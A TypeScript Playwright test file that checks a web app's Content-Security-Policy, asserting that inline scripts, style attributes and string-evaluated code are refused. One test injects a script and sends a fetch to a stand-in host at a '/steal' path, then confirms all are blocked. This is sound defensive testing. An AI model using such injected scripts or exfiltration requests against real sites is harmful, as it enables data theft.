import assert from 'node:assert/strict'
import { describe } from 'node:test'
import type { Page } from 'playwright-core'
import { COURIER_A, journey, signIn, useApp } from './fixtures.ts'

const app = useApp()

interface Violation { directive: string; blocked: string; sample: string }

/** Collects every refusal of the page's Content-Security-Policy from the first script on. */
async function watchPolicy(page: Page): Promise<{ violations: () => Promise<Violation[]>; console: string[]; missing: string[] }> {
  await page.addInitScript(() => {
    const seen: Violation[] = []
    ;(window as unknown as { __violations: Violation[] }).__violations = seen
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI, sample: event.sample })
    })
  })
  const missing: string[] = []
  page.on('response', (response) => {
    if (response.status() === 404) missing.push(new URL(response.url()).pathname)
  })
  const console: string[] = []
  page.on('console', (message) => {
    if (/Content.Security.Policy/i.test(message.text())) console.push(message.text())
  })
  return {
    missing,
    console,
    violations: () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations),
  }
}

describe('the page security policy', () => {
  journey(app, 'signs in, opens the board, the order list and an order with nothing refused', async (page, app) => {
    await app.control('/reset', {})
    const policy = await watchPolicy(page)
    await page.goto('/')
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    // the start-up's inline steps (the preloads, the board's early requests) are admitted each by
    // its hash, and nothing else inline; the scanner's decoder may compile WebAssembly
    assert.match(meta ?? '', /script-src 'self' 'wasm-unsafe-eval'( 'sha256-[^']+')*(;|$)/)
    const admitted = (meta ?? '').match(/script-src [^;]*/)?.[0].match(/'sha256-[^']+'/g) ?? []
    const inline = await page.locator('script:not([src])').count()
    assert.equal(admitted.length, inline, 'one hash for each inline script of the page, and no more')
    assert.match(meta ?? '', /style-src 'self'( 'sha256-[^']+')*(;|$)/)

    await signIn(page, COURIER_A.phone, COURIER_A.password)
    await page.locator('.board .work-board__tile', { hasText: '待付款' }).click()
    await page.waitForURL(/#\/pages\/orders\/patient\/index/)
    await page.locator('.order-card').first().click()
    await page.waitForURL(/#\/pages\/orders\/details\//)
    await page.waitForLoadState('networkidle')

    assert.deepEqual(await policy.violations(), [])
    assert.deepEqual(policy.console, [])
    assert.deepEqual(policy.missing, [], 'every file the app asked for was there (the icon too)')
  })

  journey(app, 'refuses a script, a text run as code and a style attribute slipped into the page, and a request to another host', async (page) => {
    const policy = await watchPolicy(page)
    await page.goto('/')
    await page.getByPlaceholder('请填写手机号').waitFor()
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__injected = true'
      document.head.append(script)
      const box = document.createElement('div')
      box.innerHTML = '<p style="color: rgb(1, 2, 3)">x</p>'
      document.body.append(box)
      const styled = getComputedStyle(box.firstElementChild as Element).color === 'rgb(1, 2, 3)'
      const sent = await fetch('https://elsewhere.example.com/steal').then(() => true, () => false)
      // WebAssembly may be compiled, but a text is still never run as a script (a timer's text
      // runs later, from the page itself, where the policy applies)
      ;(window.setTimeout as (code: string, ms: number) => number)('window.__evaluated = true', 0)
      await new Promise((resolve) => setTimeout(resolve, 100))
      const evaluated = (window as unknown as { __evaluated?: boolean }).__evaluated === true
      return { script: (window as unknown as { __injected?: boolean }).__injected === true, styled, sent, evaluated }
    })
    assert.deepEqual(ran, { script: false, styled: false, sent: false, evaluated: false })
    const refused = (await policy.violations()).map((v) => v.directive).sort()
    assert.deepEqual(refused, ['connect-src', 'script-src', 'script-src-elem', 'style-src-attr'])
  })
})
